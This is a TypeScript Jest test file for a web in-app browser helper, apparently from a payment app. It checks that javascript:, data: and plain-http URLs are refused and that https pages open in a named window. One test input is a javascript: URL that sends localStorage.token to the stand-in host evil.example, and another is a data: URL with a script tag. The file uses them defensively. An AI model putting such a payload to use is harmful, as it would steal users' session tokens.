import { openInAppBrowser } from './inAppBrowser.web';

describe('the web in-app browser', () => {
  const open = jest.fn((): null => null);
  beforeEach(() => {
    open.mockClear();
    (globalThis as { window?: unknown }).window = { open };
  });
  afterEach(() => {
    delete (globalThis as { window?: unknown }).window;
  });

  it.each([
    ['a javascript address', 'javascript:fetch("//evil.example?t="+localStorage.token)'],
    ['a data address', 'data:text/html,<script>1</script>'],
    ['a remote page over plain http', 'http://pay.example.com/page'],
  ])('opens no window for %s', async (_case, url) => {
    await expect(openInAppBrowser(url)).resolves.toEqual({ type: 'refused' });
    expect(open).not.toHaveBeenCalled();
  });

  it('opens an https page in its own named window', async () => {
    await openInAppBrowser('https://pay.example.com/page');
    expect(open).toHaveBeenCalledWith('https://pay.example.com/page', 'ruvelo-payment');
  });
});
